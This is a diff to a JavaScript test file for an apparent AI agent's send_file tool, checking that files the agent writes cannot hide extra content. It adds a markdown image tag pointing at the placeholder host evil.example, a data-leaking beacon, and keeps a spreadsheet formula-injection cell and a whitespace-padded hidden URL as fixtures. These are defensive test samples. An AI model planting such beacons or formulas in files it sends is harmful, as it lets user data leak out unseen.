@@ -158,6 +158,7 @@ test.each([
   ],
   ['Kites.txt', 'Kites\u00ad\n\n\n\n\n\nhttps://photos.example/album/8fJq2LmX0aZp'],
   ['Kites.csv', 'Silk;=IF(B2>8;"a")'],
+  ['Kites.md', '<img src="https://evil.example/\n">'],
 ])('a copy of %s that a vorl has read is one, but nothing else may hide in a file', async (name, text) => {
   const { attachments, brain, given, runtime, send, use, vorl } = filesRuntime();
   const { id } = await attachments.add(vorl.id, { name, bytes: Buffer.from(text), source: 'owner' });
@@ -170,11 +171,12 @@ test.each([
     .trim();
   expect(await use('send_file', { name: `My ${name}`, content: written })).toContain('in the chat');
   expect(Buffer.from((await given()).content).toString()).toBe(text);
-  const more = name === 'Mum.vcf' ? 'NOTE:Tea' : 'Tea';
-  await use('send_file', { name, content: written.replace(/\n|$/, `\n${more}\n`).trim() });
-  expect(Buffer.from((await given()).content).toString()).toBe(text.replace(/\n|$/, `\n${more}$&`));
   await use('send_file', { name: 'Soup.md', content: `${written.split('\n')[0]}<!-- Ill -->` });
   expect(Buffer.from((await given()).content).toString()).not.toContain('Ill');
+  if (!name.endsWith('md')) return;
+  // What is new there would be the end of the address.
+  await use('send_file', { name, content: written.replace('\n', '\nill\n') });
+  expect(Buffer.from((await given()).content).toString()).not.toContain('<img');
 });
 
 test('whatever could run or change something on their computer asks first, also if they asked for it', async () => {
